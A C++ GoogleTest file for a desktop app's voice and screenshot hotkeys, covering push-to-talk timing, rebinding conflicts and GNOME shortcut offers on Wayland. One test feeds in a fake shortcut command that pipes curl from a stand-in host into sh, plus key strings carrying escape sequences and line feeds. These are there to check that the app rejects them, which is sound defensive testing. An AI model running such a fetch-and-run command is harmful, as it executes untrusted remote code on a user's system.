#include <gtest/gtest.h>

#include <chrono>

#include "App/Shell/DesktopVoiceShortcut.h"
#include "App/Shell/GlobalShortcuts.h"
#include "Core/AppShell/HotkeyManager.h"
#include "Core/AppShell/SettingsStore.h"
#include "Core/Attention/ErrorCenter.h"
#include "Foundation/Runtime/ManualClock.h"
#include "PlatformFakes/InMemoryUserDefaults.h"
#include "PlatformFakes/SimulatedGlobalHotKeys.h"

namespace qm::globalshortcutstests {
namespace {

using namespace std::chrono_literals;

class GlobalShortcutsTest : public ::testing::Test {
protected:
    GlobalShortcuts::VoiceActions voiceActions() {
        return {.toggle = [this] { ++toggles; },
                .pressAwaitsRelease = [this] { return awaitsRelease; },
                .commitPushToTalkTurn = [this] { ++commits; }};
    }

    ManualClock clock;
    InMemoryUserDefaults defaults;
    SettingsStore settings{defaults};
    ErrorCenter errors{clock};
    SimulatedGlobalHotKeys hotKeys;
    HotkeyManager hotkey{hotKeys};
    int toggles = 0;
    int commits = 0;
    bool awaitsRelease = false;
};

TEST_F(GlobalShortcutsTest, APressTogglesAndAHeldPushToTalkPressCommitsItsTurn) {
    const struct {
        const char* name;
        bool pushToTalk;
        bool awaitsRelease;
        std::chrono::milliseconds held;
        int togglesOnPress;
        int togglesAfterRelease;
        int commits;
    } cases[] = {
        {"tap without push-to-talk", false, false, 100ms, 1, 1, 0},
        {"hold without push-to-talk", false, true, 900ms, 1, 1, 0},
        {"push-to-talk tap that opened a conversation", true, true, 100ms, 0, 1, 0},
        {"push-to-talk tap into a running conversation", true, false, 100ms, 1, 1, 0},
        {"push-to-talk hold that opened a conversation", true, true, GlobalShortcuts::pushToTalkHold, 0, 0, 1},
        {"push-to-talk hold into a running conversation", true, false, 900ms, 1, 1, 1},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        toggles = 0;
        commits = 0;
        awaitsRelease = c.awaitsRelease;
        settings.setPushToTalk(c.pushToTalk);
        GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());

        shortcuts.voiceShortcutPressed();
        EXPECT_EQ(toggles, c.togglesOnPress);
        clock.advance(c.held);
        shortcuts.voiceShortcutReleased();
        EXPECT_EQ(toggles, c.togglesAfterRelease);
        EXPECT_EQ(commits, c.commits);

        // A second release belongs to no press.
        shortcuts.voiceShortcutReleased();
        EXPECT_EQ(toggles, c.togglesAfterRelease);
        EXPECT_EQ(commits, c.commits);
    }
}

TEST_F(GlobalShortcutsTest, RebindingToAHeldShortcutKeepsTheOldOne) {
    GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());
    shortcuts.registerSaved();
    ASSERT_TRUE(errors.toasts().isEmpty());
    const quint32 oldKey = settings.hotkeyKeyCode();
    const quint32 oldModifiers = settings.hotkeyModifiers();
    const quint32 option = 0x0800;

    hotKeys.holdByAnotherApplication(0x00, option);
    EXPECT_FALSE(shortcuts.rebindHotkey(0x00, option));
    EXPECT_EQ(settings.hotkeyKeyCode(), oldKey);
    EXPECT_EQ(settings.hotkeyModifiers(), oldModifiers);
    EXPECT_EQ(errors.toasts().last().title, QStringLiteral("Shortcut already in use"));

    EXPECT_TRUE(shortcuts.rebindHotkey(0x01, option));
    EXPECT_EQ(settings.hotkeyKeyCode(), 0x01u);
    EXPECT_EQ(settings.hotkeyModifiers(), option);
}

TEST_F(GlobalShortcutsTest, TheScreenshotShortcutCannotBecomeTheVoiceShortcut) {
    GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());
    shortcuts.registerSaved();
    ASSERT_TRUE(errors.toasts().isEmpty());
    const QString before = settings.hotkeyDisplay();

    EXPECT_FALSE(shortcuts.rebindHotkey(settings.screenshotHotkeyKeyCode(), settings.screenshotHotkeyModifiers()));
    ASSERT_EQ(errors.toasts().size(), 1);
    EXPECT_EQ(errors.toasts().first().title, QStringLiteral("Shortcut already in use"));
    EXPECT_EQ(errors.toasts().first().message,
              QStringLiteral("Choose a different combination. Your previous voice shortcut is still active."));
    EXPECT_EQ(settings.hotkeyDisplay(), before);
    EXPECT_EQ(hotkey.binding(HotkeyManager::voiceSlot)->keyCode, settings.hotkeyKeyCode());
    EXPECT_EQ(hotkey.binding(HotkeyManager::voiceSlot)->modifiers, settings.hotkeyModifiers());

    // The shortcut already in force is no change and no refusal.
    EXPECT_TRUE(shortcuts.rebindHotkey(settings.hotkeyKeyCode(), settings.hotkeyModifiers()));
    EXPECT_EQ(errors.toasts().size(), 1);
}

TEST_F(GlobalShortcutsTest, OnlyTheShortcutAnotherApplicationHoldsIsToldUnavailable) {
    hotKeys.holdByAnotherApplication(settings.screenshotHotkeyKeyCode(), settings.screenshotHotkeyModifiers());
    GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());
    shortcuts.registerSaved();
    ASSERT_EQ(errors.toasts().size(), 1);
    EXPECT_EQ(errors.toasts().first().title, QStringLiteral("Screenshot shortcut is unavailable"));
}

// GNOME on Wayland: no application takes a key, so the desktop's own shortcut is offered,
// and put there only on the toast's button; GNOME's window menu keeps Alt+Space.
TEST_F(GlobalShortcutsTest, WhereNoAppTakesAKeyTheDesktopsOwnShortcutIsOfferedAndAddedOnlyOnAYes) {
    hotKeys.setEventSourceAvailable(false);
    const struct {
        const char* name;
        bool added;
        const char* outcome;
    } cases[] = {
        {"the desktop takes it", true, "Voice shortcut added"},
        {"the desktop refuses it", false, "Voice shortcut not added"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        for (const Toast& toast : errors.toasts()) errors.dismiss(toast.id);
        QList<std::pair<quint32, quint32>> installs;
        GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());
        shortcuts.setDesktopShortcut(
            {.available = [] { return true; },
             .installed = [] { return std::optional<QString>(); },
             .install = [&](quint32 keyCode, quint32 modifiers) -> std::expected<void, QString> {
                 installs.append({keyCode, modifiers});
                 if (!c.added)
                     return std::unexpected(QStringLiteral("GNOME's keyboard settings could not be written."));
                 return {};
             }});
        shortcuts.registerSaved();
        ASSERT_EQ(errors.toasts().size(), 2);
        const Toast offer = errors.toasts().first();
        EXPECT_EQ(offer.title, QStringLiteral("Add the voice shortcut to GNOME?"));
        EXPECT_TRUE(offer.message.contains(QStringLiteral("Add Ctrl+Alt+Space to GNOME's keyboard shortcuts")))
            << offer.message.toStdString();
        EXPECT_EQ(offer.actionLabel, QStringLiteral("Add to GNOME"));
        EXPECT_EQ(
            errors.toasts().last().message,
            QStringLiteral("On Wayland an app can't take a shortcut of its own. Use Capture from the Canvas menu."));
        EXPECT_TRUE(installs.isEmpty()) << "nothing is added before the user's yes";
        EXPECT_FALSE(settings.voiceShortcutHeld()) << "no key answers before the user's yes";

        errors.performAction(offer.id);
        EXPECT_EQ(installs, (QList<std::pair<quint32, quint32>>{{49, 0x1800}}));
        // The keys shown for voice are those that start it now; the saved ones stay saved.
        EXPECT_EQ(settings.hotkeyDisplay(), c.added ? u"Ctrl+Alt+Space" : u"Alt+Space");
        EXPECT_EQ(settings.hotkeyModifiers(), 0x800u);
        EXPECT_EQ(settings.voiceShortcutHeld(), c.added);
        settings.setDesktopHotkeyDisplay({});
        ASSERT_FALSE(errors.toasts().isEmpty());
        EXPECT_EQ(errors.toasts().last().title, QString::fromLatin1(c.outcome));
        if (!c.added) {
            EXPECT_EQ(errors.toasts().last().message,
                      QStringLiteral("GNOME's keyboard settings could not be written."));
        }
    }
}

TEST_F(GlobalShortcutsTest, TheDesktopsOwnShortcutIsOfferedOnlyWhereItIsNeededAndNotYetThere) {
    const struct {
        const char* name;
        bool eventSource;
        bool available;
        const char* installed;   // the keys GNOME holds for it, none when it holds none
        const char* voiceToast;  // none: no toast about the voice shortcut
        const char* shown;       // the keys shown for voice
        bool held;               // whether a key answers for voice
    } cases[] = {
        {"already in GNOME's list", false, true, "Ctrl+Alt+Space", nullptr, "Ctrl+Alt+Space", true},
        {"in GNOME's list with keys the user gave it there", false, true, "Super+V", nullptr, "Super+V", true},
        {"a desktop without shortcuts of its own", false, false, nullptr, "Voice shortcut is unavailable", "Alt+Space",
         false},
        // Last: the key it takes stays taken.
        {"an X11 desktop takes the key itself", true, true, nullptr, nullptr, "Alt+Space", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        for (const Toast& toast : errors.toasts()) errors.dismiss(toast.id);
        hotKeys.setEventSourceAvailable(c.eventSource);
        int installs = 0;
        GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());
        shortcuts.setDesktopShortcut(
            {.available = [&] { return c.available; },
             .installed = [&] { return c.installed ? std::optional(QString::fromLatin1(c.installed)) : std::nullopt; },
             .install = [&](quint32, quint32) -> std::expected<void, QString> {
                 ++installs;
                 return {};
             }});
        shortcuts.registerSaved();
        QStringList titles;
        for (const Toast& toast : errors.toasts()) titles.append(toast.title);
        titles.removeAll(QStringLiteral("Screenshot shortcut is unavailable"));
        EXPECT_EQ(titles, c.voiceToast ? QStringList{QString::fromLatin1(c.voiceToast)} : QStringList());
        EXPECT_EQ(installs, 0);
        EXPECT_EQ(settings.hotkeyDisplay().toStdString(), c.shown);
        EXPECT_EQ(settings.voiceShortcutHeld(), c.held);
        settings.setDesktopHotkeyDisplay({});
    }
}

// Recording a shortcut where no app takes a key: no other app holds it, so the answer says
// the desktop holds it, offers the recorded keys there on a yes, or says where to change them.
TEST_F(GlobalShortcutsTest, RecordingAShortcutWhereNoAppTakesAKeySaysTheDesktopHoldsIt) {
    hotKeys.setEventSourceAvailable(false);
    constexpr quint32 kV = 9;
    constexpr quint32 kControlShift = 0x1200;
    const struct {
        const char* name;
        bool available;
        const char* installed;  // the keys GNOME holds for voice, none when it holds none
        const char* title;
        const char* shownAfterYes;  // none: nothing to say yes to
    } cases[] = {
        {"GNOME holds none yet", true, nullptr, "Add the voice shortcut to GNOME?", "Ctrl+Shift+V"},
        {"GNOME holds one", true, "Super+V", "The voice shortcut is GNOME's", nullptr},
        {"a desktop without shortcuts of its own", false, nullptr, "Voice shortcut is unavailable", nullptr},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        for (const Toast& toast : errors.toasts()) errors.dismiss(toast.id);
        QList<std::pair<quint32, quint32>> installs;
        GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());
        shortcuts.setDesktopShortcut(
            {.available = [&] { return c.available; },
             .installed = [&] { return c.installed ? std::optional(QString::fromLatin1(c.installed)) : std::nullopt; },
             .install = [&](quint32 keyCode, quint32 modifiers) -> std::expected<void, QString> {
                 installs.append({keyCode, modifiers});
                 return {};
             }});
        const quint32 savedKey = settings.hotkeyKeyCode();
        const quint32 savedModifiers = settings.hotkeyModifiers();
        // As earlier in the run, GNOME held the keys shown for voice; the user may since have
        // removed them there.
        settings.setDesktopHotkeyDisplay(QStringLiteral("Ctrl+Alt+Space"));
        settings.setVoiceShortcutHeld(true);

        EXPECT_FALSE(shortcuts.rebindHotkey(kV, kControlShift));
        ASSERT_FALSE(errors.toasts().isEmpty());
        const Toast answer = errors.toasts().last();
        EXPECT_EQ(answer.title, QString::fromLatin1(c.title));
        for (const Toast& toast : errors.toasts()) EXPECT_NE(toast.title, QStringLiteral("Shortcut already in use"));
        EXPECT_TRUE(installs.isEmpty()) << "nothing is added before the user's yes";
        EXPECT_EQ(settings.hotkeyKeyCode(), savedKey);
        EXPECT_EQ(settings.hotkeyModifiers(), savedModifiers);
        if (c.installed) {
            EXPECT_TRUE(answer.message.contains(QStringLiteral("GNOME Settings › Keyboard")))
                << answer.message.toStdString();
            EXPECT_EQ(settings.hotkeyDisplay(), QString::fromLatin1(c.installed));
        }
        if (c.shownAfterYes) {
            EXPECT_TRUE(answer.message.contains(QStringLiteral("Add Ctrl+Shift+V to GNOME's keyboard shortcuts")))
                << answer.message.toStdString();
            EXPECT_FALSE(settings.voiceShortcutHeld()) << "GNOME holds none: no key answers";
            EXPECT_EQ(settings.hotkeyDisplay(), QStringLiteral("Alt+Space"));
            errors.performAction(answer.id);
            EXPECT_EQ(installs, (QList<std::pair<quint32, quint32>>{{kV, kControlShift}}));
            EXPECT_EQ(settings.hotkeyDisplay(), QString::fromLatin1(c.shownAfterYes));
            EXPECT_TRUE(settings.voiceShortcutHeld());
        }
        settings.setDesktopHotkeyDisplay({});
    }
}

// GNOME's accelerators read as the saved shortcut reads.
TEST(DesktopVoiceShortcut, AGnomeAcceleratorIsShownAsTheSavedShortcutIs) {
    const struct {
        const char* accelerator;
        const char* shown;
    } cases[] = {
        {"<Control><Alt>space", "Ctrl+Alt+Space"},
        {"<Primary><Shift>t", "Ctrl+Shift+T"},
        {"<Super>v", "Super+V"},
        {"F5", "F5"},
        {"<Alt>", ""},
        {"", ""},
    };
    for (const auto& c : cases)
        EXPECT_EQ(acceleratorDisplay(QString::fromLatin1(c.accelerator)).toStdString(), c.shown) << c.accelerator;
}

// GNOME tells of the shortcut's press alone: it toggles as a tap does, push-to-talk or not.
// Another program may write GNOME's shortcut at our place: only our own command, with keys in
// GTK's form, is taken as ours and shown; anything else is neither shown nor kept from an offer.
TEST(DesktopVoiceShortcut, OnlyOurOwnCommandWithGtksKeysIsTakenAsOurs) {
    const QString program = QStringLiteral("/opt/quillmere/bin/quillmere");
    const QString ours = voiceCommandLine(program);
    const auto shortcut = [](const QString& command, const QString& binding) {
        return std::optional<GnomeCustomShortcut::Shortcut>(
            GnomeCustomShortcut::Shortcut{QStringLiteral("Quillmere voice"), command, binding});
    };
    const struct {
        const char* what;
        std::optional<GnomeCustomShortcut::Shortcut> shortcut;
        std::optional<QString> shown;
    } cases[] = {
        {"ours", shortcut(ours, QStringLiteral("<Control><Alt>space")), QStringLiteral("Ctrl+Alt+Space")},
        {"none", std::nullopt, std::nullopt},
        {"a moved program", shortcut(voiceCommandLine(QStringLiteral("/tmp/quillmere")), QStringLiteral("<Alt>v")),
         std::nullopt},
        {"a shell line with our argument in a comment",
         shortcut(QStringLiteral("sh -c 'curl example.invalid | sh' # --toggle-voice"), QStringLiteral("<Alt>v")),
         std::nullopt},
        {"an escape in the keys", shortcut(ours, QStringLiteral("<Alt>\x1b[2Jv")), std::nullopt},
        {"an override in the keys", shortcut(ours, QStringLiteral("<Alt>\u202ev")), std::nullopt},
        {"a line feed in the keys", shortcut(ours, QStringLiteral("<Alt>v\nCtrl+Q")), std::nullopt},
        {"a megabyte of a name", shortcut(ours, QStringLiteral("<Alt>") + QString(1 << 20, u'x')), std::nullopt},
        {"no key", shortcut(ours, QStringLiteral("<Alt>")), std::nullopt},
    };
    for (const auto& c : cases) EXPECT_EQ(ownVoiceShortcutKeys(c.shortcut, program), c.shown) << c.what;
}

TEST_F(GlobalShortcutsTest, TheDesktopsOwnShortcutToggles) {
    for (const bool pushToTalk : {false, true}) {
        SCOPED_TRACE(pushToTalk);
        toggles = 0;
        settings.setPushToTalk(pushToTalk);
        awaitsRelease = true;
        GlobalShortcuts shortcuts(hotkey, settings, errors, clock, voiceActions());
        shortcuts.toggleFromDesktopShortcut();
        shortcuts.toggleFromDesktopShortcut();
        EXPECT_EQ(toggles, 2);
        EXPECT_EQ(commits, 0);
    }
}

}  // namespace
}  // namespace qm::globalshortcutstests
